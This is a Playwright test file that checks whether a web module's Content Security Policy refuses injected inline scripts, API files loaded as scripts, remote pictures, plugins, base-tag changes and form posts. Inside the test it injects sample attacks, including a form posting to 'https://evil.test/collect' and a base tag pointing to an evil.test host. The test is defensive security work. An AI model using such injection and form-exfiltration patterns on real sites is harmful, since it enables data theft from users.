import { expect, openModule, test } from "./fixtures";
import { agreedPrivacy } from "./homeHelpers";

test.describe("content security policy", () => {
  test("the module runs under its policy, which refuses inline scripts, the API's files as scripts, remote http pictures, plugins, base changes and forms", async ({
    page,
    appUrl,
  }) => {
    const refused: string[] = [];
    page.on("console", (m) => {
      if (m.type() === "error" && m.text().includes("Content Security Policy")) refused.push(m.text());
    });
    await agreedPrivacy(page);
    await openModule(page, appUrl);
    await expect(page.getByRole("navigation", { name: "tabs" })).toBeVisible();
    await expect(page.getByRole("button", { name: /人在玩$/ }).first()).toBeVisible();
    // The module's own scripts, styles and pictures pass.
    expect(refused).toEqual([]);
    const policies = page.locator('meta[http-equiv="Content-Security-Policy"]');
    await expect(policies).toHaveCount(2);
    expect(await policies.first().getAttribute("content")).toContain("frame-src https://h5.kivotune.com");

    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener("securitypolicyviolation", (e) => violations.push(e.effectiveDirective));
      const script = document.createElement("script");
      script.textContent = "window.kivoInjected = true;";
      document.head.append(script);
      // The API shares the module's origin here: what it serves is no script of the module's.
      const served = document.createElement("script");
      served.src = "/portal-api/files/upload.js";
      document.head.append(served);
      const picture = document.createElement("img");
      picture.src = "http://tracker.test/pixel.png";
      document.body.append(picture);
      const form = document.createElement("form");
      form.action = "https://evil.test/collect";
      form.target = "_blank";
      document.body.append(form);
      form.submit();
      const object = document.createElement("object");
      object.data = "/plugin.swf";
      document.body.append(object);
      const base = document.createElement("base");
      base.href = "https://evil.test/";
      document.head.append(base);
      await new Promise((resolve) => setTimeout(resolve, 200));
      return {
        ran: (window as { kivoInjected?: boolean }).kivoInjected === true,
        base: document.baseURI,
        violations: [...new Set(violations)].sort(),
      };
    });
    expect(outcome.ran).toBe(false);
    expect(new URL(outcome.base).origin).toBe(appUrl);
    expect(outcome.violations).toEqual([
      "base-uri",
      "form-action",
      "img-src",
      "object-src",
      "script-src-elem",
    ]);
    // The inline block and the API's file are each refused.
    expect(refused.filter((text) => text.includes("script")).length).toBeGreaterThanOrEqual(2);
  });
});
